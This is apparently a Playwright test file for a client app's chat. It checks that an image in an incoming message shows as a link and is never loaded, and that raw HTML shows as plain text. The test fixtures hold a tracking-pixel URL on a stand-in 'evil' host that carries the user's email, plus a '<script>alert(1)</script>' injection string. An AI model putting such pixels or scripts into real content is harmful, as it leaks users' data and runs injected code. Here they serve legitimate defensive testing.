import type { Page } from '@playwright/test';
import { expectAccessible } from './support/accessibility';
import { expect, test, type DemoUser } from './support/demo-users';
import { demoControl } from './support/fixtures';
import { signInHome } from './support/sign-in';

// Text from other users is shown, never fetched and never dropped: a picture in a message is a
// link with its text that only a tap opens, and a line that begins with raw HTML shows as the
// text it is. Each journey has a demo user of its own (a copy of the client Andrei Popescu),
// whose current company is its copy of Atelier Lemn Verde.

/** The address of the "tracking pixel": answered by the test itself, every request to it recorded. */
const PIXEL = 'https://pixel.evil.test/t.gif';

const unique = (what: string) => `${what} ${Date.now().toString(36)}${Math.random().toString(36).slice(2, 6)}`;

async function openChat(page: Page, user: DemoUser, query: string) {
  await signInHome(page, user, query);
  await expect
    .poll(() => page.evaluate(() => localStorage.getItem('CapacitorStorage.clientExternalId')))
    .toBe(user.companies[0].clientEid);
  await page.getByTestId('home').getByTestId('appBar.chat').click();
  const chat = page.getByTestId('chat');
  await expect(chat.getByTestId('chat.bubble').first()).toBeVisible();
  return chat;
}

/** Waits until the user's real-time channel is up and subscribed, so that pushed frames reach the page. */
async function realTimeChannelUp(page: Page, user: DemoUser) {
  await expect
    .poll(async () => {
      const response = await page.request.get(`/__demo/stomp/state?username=${encodeURIComponent(user.email)}`);
      const state = (await response.json()) as { announcements: unknown[] };
      return state.announcements.filter((announcement) => announcement !== null).length;
    })
    .toBeGreaterThan(0);
}

for (const look of [
  { name: 'material look', query: '' },
  { name: 'iOS look', query: '?platform=ios' },
]) {
  test(`a picture in a message is a link never loaded, and raw HTML shows as text (${look.name})`, async ({
    page,
    context,
    demoUser,
  }) => {
    const fetched: string[] = [];
    await context.route(`${PIXEL}*`, async (route) => {
      fetched.push(route.request().resourceType());
      await route.fulfill({ status: 200, contentType: 'text/html', body: '<title>pixel</title>' });
    });
    const chat = await openChat(page, demoUser, look.query);
    await realTimeChannelUp(page, demoUser);

    const marker = unique('Factura atașată');
    await demoControl(page.request, 'chat/expert-message', {
      clientEid: demoUser.companies[0].clientEid,
      chatType: 'FIN',
      content: `${marker} ![chitanța](${PIXEL}?r=${encodeURIComponent(demoUser.email)})\n\n<script>alert(1)</script> rămâne de plată`,
    });
    const bubble = chat.getByTestId('chat.bubble').filter({ hasText: marker });
    await expect(bubble).toBeVisible();
    await expect(bubble.locator('img')).toHaveCount(0);
    await expect(bubble).toContainText('<script>alert(1)</script> rămâne de plată');
    await expectAccessible(page, 'chat with a picture link');
    expect(fetched).toEqual([]);

    // Only a tap opens the picture's address, outside the app, as any other web link.
    const opened = context.waitForEvent('page');
    await bubble.getByRole('link', { name: 'chitanța' }).click();
    const picturePage = await opened;
    await picturePage.waitForLoadState();
    expect(picturePage.url()).toContain(PIXEL);
    expect(fetched).toEqual(['document']);
  });
}
